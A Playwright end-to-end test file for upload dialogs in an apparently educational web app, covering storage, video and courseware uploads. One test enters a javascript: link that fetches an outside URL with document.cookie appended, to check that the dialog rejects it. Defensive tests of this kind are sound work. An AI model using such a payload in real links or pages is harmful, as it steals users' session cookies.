/*
 * Each test clicks a `data-open` button on the host page, drives the dialog it opens, and then
 * checks the result twice: in the record the dialog hands to the host, and in what the service
 * stored, read back through `request`. Failures are staged with `scenario` on the handle that
 * `openHost` returns, before the step that meets them. Where an absence is checked, the test first
 * waits for a visible outcome such as a notice or a toast.
 */
import { expect, test, type APIRequestContext, type Page } from '@playwright/test';
import { control } from './control';
import { openTestPage } from './testPage';

// The upload dialogs in the real web build against devservice: files stored through the service's
// uploader page and saved, pictures and videos through the video-on-demand kit, and courseware
// attached to a lesson.

const LESSON = 'l-yw7-1';
/**
 * Eight header bytes and 2048 filler bytes, 2056 in all. The tests compare size and bytes and
 * never need the picture to decode.
 */
const PNG = Buffer.concat([Buffer.from('89504e470d0a1a0a', 'hex'), Buffer.alloc(2048, 7)]);
const png = (name = '板书.png') => ({ name, mimeType: 'image/png', buffer: PNG });
// more than one part of the kit (1 MiB each)
const mp4 = (name: string, size = 40_000) => ({ name, mimeType: 'video/mp4', buffer: Buffer.alloc(size, 3) });
const docx = { name: '教案.docx', mimeType: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', buffer: Buffer.from('PK-docx') };

/**
 * Waiting for the button means the host has rendered before a test clicks. The returned handle
 * sets scenarios and lists the requests the service received.
 */
async function openHost(page: Page, request: APIRequestContext) {
  const c = await openTestPage(page, request, 'uploadTest', { lessonId: LESSON });
  await expect(page.locator('[data-open="bos"]')).toBeVisible();
  return c;
}

const t = (page: Page, id: string) => page.locator(`[data-test="${id}"]`);
const toast = (page: Page, text: string) => page.locator('.el-message').filter({ hasText: text });
/**
 * The file input lives inside the framed uploader page, so a plain page locator would not find it.
 * The frame is resolved on use, which lets a test call this while the frame is still loading.
 */
const uploaderFile = (page: Page) => page.frameLocator('#uploadiframe').locator('#file');

/** The records a dialog handed to the host, once it did. */
async function reported<T = Record<string, unknown>[]>(page: Page, from: string): Promise<T> {
  const item = page.locator(`[data-test="test-reports"] li[data-from="${from}"]`);
  // Waits for the report and also fails on a second one from the same dialog, so a test that opens
  // a dialog twice has to read the first report before another is added.
  await expect(item).toHaveCount(1);
  return JSON.parse(await item.innerText()) as T;
}

const SHOTS = process.env.E2E_SHOTS ?? '';
const shot = async (page: Page, name: string) => {
  // With `E2E_SHOTS` unset this does nothing, so no test may rely on a picture being written.
  if (SHOTS) await page.screenshot({ path: `${SHOTS}/${name}.png` });
};

/**
 * Looks the record up with a token issued for this call and returns the first entry. An empty list
 * gives undefined, and the caller's first property read then fails the test.
 */
async function resource(request: APIRequestContext, id: unknown) {
  const { access_token } = await control(request).issueToken();
  const answer = await request.get(`/resource/resourceController/getResourcesDetailInfo?ids=${String(id)}`, { headers: { Authorization: 'Bearer ' + access_token } });
  return ((await answer.json()) as { type: string; fullPath: string; videoId?: string }[])[0];
}

test.describe('object-storage upload', () => {
  test('a PNG is stored, saved as a resource, and its record reaches the host', async ({ page, request }) => {
    await openHost(page, request);
    // One file at a time: this is what puts `multiSelection=0` in the frame address checked below.
    await t(page, 'test-multi').uncheck();
    await page.click('[data-open="bos"]');
    const frame = page.locator('#uploadiframe');
    await expect(frame).toHaveAttribute('src', /multiSelection=0&fileSux=png%2Cjpg$/);
    // the credentials reach the page intact, "+" and "/" included
    expect(new URL((await frame.getAttribute('src')) ?? '').searchParams.get('sessionToken')).toMatch(/\+/);
    await expect(uploaderFile(page)).toHaveAttribute('accept', '.png,.jpg');
    await uploaderFile(page).setInputFiles(png());

    const [record] = await reported(page, 'bos');
    // The stored name is not known beforehand, so `bosFileId` is compared with the record's own
    // `fileName`.
    expect(record).toMatchObject({ origName: '板书.png', fileSize: PNG.length, storage: 'orlavi', sharedScope: '2', ifTranscode: '0', bosFileId: record.fileName });
    const saved = await resource(request, record.resourceId);
    expect(saved.type).toBe('image');
    const file = await request.get(saved.fullPath);
    expect(Buffer.from(await file.body()).equals(PNG)).toBe(true);
  });

  test('without credentials the dialog says so and frames nothing', async ({ page, request }) => {
    const c = await openHost(page, request);
    // Has to be set before the click, because the dialog asks for its credentials once it is
    // opened.
    await c.scenario('bos-sts-fails');
    await page.click('[data-open="bos"]');
    await expect(t(page, 'bos-notice')).toHaveText('无法获取上传凭证，请关闭后重试');
    await expect(page.locator('#uploadiframe')).toHaveCount(0);
    await t(page, 'upload-close').click();
    await expect(t(page, 'bos-upload')).toBeHidden();
  });
});

test.describe('video and image upload', () => {
  test('a small MP4 and a picture go up with progress to 100 and are saved', async ({ page, request }) => {
    await openHost(page, request);
    await page.click('[data-open="auth"]');
    await expect(t(page, 'auth-status')).toHaveText('还没选择');
    await expect(t(page, 'auth-start')).toBeDisabled();
    await t(page, 'auth-file').setInputFiles([mp4('课堂.片段.mp4'), png()]);
    // An array makes the check strict on number and order: exactly two rows, showing 40000 and
    // 2056 as sizes.
    await expect(t(page, 'auth-row')).toHaveText([/课堂\.片段\.mp4\s*40000/, new RegExp(`板书\\.png\\s*${PNG.length}`)]);
    await expect(t(page, 'auth-status')).toHaveText('添加文件成功, 等待上传...');
    await shot(page, 'upload-auth');
    await t(page, 'auth-start').click();
    await expect(t(page, 'auth-status')).toHaveText('文件上传完毕');
    await expect(t(page, 'auth-progress')).toHaveText(['100', '100']);

    const records = await reported(page, 'auth');
    // `fileName` ends at the first dot, not the last: 课堂.片段.mp4 gives 课堂, while `origName` keeps
    // the whole name. A picture sent this way has type `AliImage`, not the `image` of the
    // object-storage test.
    expect(records.map((r) => [r.origName, r.fileName, r.type])).toEqual([
      ['课堂.片段.mp4', '课堂', 'video'],
      ['板书.png', '板书', 'AliImage'],
    ]);
    const { access_token } = await control(request).issueToken();
    const auth = { headers: { Authorization: 'Bearer ' + access_token } };
    const play = (await (await request.get(`/api/vod/playInfo?videoId=${String(records[0].videoId)}`, auth)).json()) as { playInfoList: { playURL: string }[] };
    expect((await (await request.get(play.playInfoList[0].playURL)).body()).length).toBe(40_000);
    // A picture's record carries its image id in `videoId` as well.
    const image = (await (await request.get(`/api/vod/image/info?imageId=${String(records[1].videoId)}`, auth)).json()) as { imageInfo: { url: string } };
    expect(Buffer.from(await (await request.get(image.imageInfo.url)).body()).equals(PNG)).toBe(true);
  });

  test('an expired authorisation of a video is renewed with new credentials and the upload ends', async ({ page, request }) => {
    const c = await openHost(page, request);
    await c.scenario('vod-auth-expires');
    await page.click('[data-open="auth"]');
    // 1,500,000 bytes is over 1 MiB (1,048,576), so the file needs two parts, the second of
    // 451,424 bytes.
    await t(page, 'auth-file').setInputFiles([mp4('长视频.mp4', 1_500_000)]);
    await t(page, 'auth-start').click();
    await expect(t(page, 'auth-status')).toHaveText('文件上传完毕');
    const [record] = await reported(page, 'auth');
    expect(record.type).toBe('video');
    const asked = (await c.requests()).map((r) => r.path).filter((p) => p === '/resource/vod/sts' || p === '/api/vod/image/create');
    // One request for the first credentials and one for the renewal. An image path in the list
    // would mean the video was handled as a picture.
    expect(asked).toEqual(['/resource/vod/sts', '/resource/vod/sts']);
  });
});

test.describe('courseware upload', () => {
  const courseware = async (request: APIRequestContext) => (await (await request.get(`/__control/courseware?lessonId=${LESSON}`)).json()) as Record<string, unknown>[];

  test('a document and then a link are attached to the lesson, with the scope chosen', async ({ page, request }) => {
    await openHost(page, request);
    await page.click('[data-open="courseware-8"]');
    await expect(t(page, 'scope-8')).toHaveClass(/on/);
    await t(page, 'type-1').click();
    await t(page, 'upload-documents').click();
    await uploaderFile(page).setInputFiles(docx);
    await expect(t(page, 'courseware-pending')).toHaveText(/教案\.docx/);
    await expect(t(page, 'bos-upload')).toBeHidden();
    await shot(page, 'upload-courseware');
    await t(page, 'courseware-confirm').click();
    await expect(toast(page, '上传资源成功！')).toBeVisible();
    // This dialog reports one object with the scope rather than a list of records, hence the
    // explicit type argument.
    expect(await reported<unknown>(page, 'courseware')).toEqual({ sharedScope: 8 });
    await expect(t(page, 'upload-courseware')).toBeHidden();

    await page.click('[data-open="courseware-2"]');
    await t(page, 'type-2').click();
    await t(page, 'link-name').fill('春天的古诗');
    await t(page, 'link-url').fill('example.com/poems');
    await t(page, 'courseware-confirm').click();
    await expect(t(page, 'upload-courseware')).toBeHidden();

    const attached = await courseware(request);
    // The whole list is compared, so anything else attached to the lesson fails the test. Scope 8
    // goes with `ifShared` 1 and scope 2 with 0.
    expect(attached).toEqual([
      expect.objectContaining({ origName: '教案.docx', sharedScope: 8, ifShared: 1, category: 'courseware', ifTranscode: '1' }),
      { origName: '春天的古诗', type: 'url', sharedScope: 2, ifShared: 0, fullPath: 'http://example.com/poems' },
    ]);
  });

  test('a javascript: link is refused and nothing is sent', async ({ page, request }) => {
    const c = await openHost(page, request);
    await page.click('[data-open="courseware-2"]');
    await t(page, 'type-2').click();
    await t(page, 'link-name').fill('网站');
    await t(page, 'link-url').fill("javascript:fetch('http://example.com/'+document.cookie)");
    await t(page, 'courseware-confirm').click();
    await expect(toast(page, '链接网址有误，只能添加http或https网址')).toBeVisible();
    await expect(t(page, 'upload-courseware')).toBeVisible();
    // Read after the refusal is shown, so the confirm click has already been handled.
    expect((await c.requests()).some((r) => r.path === '/resource/resourceController/uploadTeachResources')).toBe(false);
  });

  test('over the 2 GB limit the dialog keeps its list for another try', async ({ page, request }) => {
    const c = await openHost(page, request);
    // 2 × 1024³ is 2,147,483,648 bytes, the full limit, so even the 2056-byte picture goes over
    // it.
    await c.scenario('courseware-used-bytes', { bytes: 2 * 1024 ** 3 });
    await page.click('[data-open="courseware-2"]');
    await t(page, 'upload-media').click();
    await t(page, 'auth-file').setInputFiles(png());
    await t(page, 'auth-start').click();
    await expect(t(page, 'courseware-pending')).toHaveText(/板书\.png/);
    await t(page, 'courseware-confirm').click();
    await expect(toast(page, '上传资源超过2G,请删除部分资源再上传！')).toBeVisible();
    await expect(t(page, 'courseware-pending')).toHaveText(/板书\.png/);

    await c.clearScenario('courseware-used-bytes');
    // Confirms again without choosing or uploading the file a second time; the single entry below
    // shows that the kept list was enough and the refused try attached nothing.
    await t(page, 'courseware-confirm').click();
    await expect(t(page, 'upload-courseware')).toBeHidden();
    expect(await courseware(request)).toEqual([expect.objectContaining({ origName: '板书.png', type: 'AliImage', sharedScope: 2 })]);
  });
});
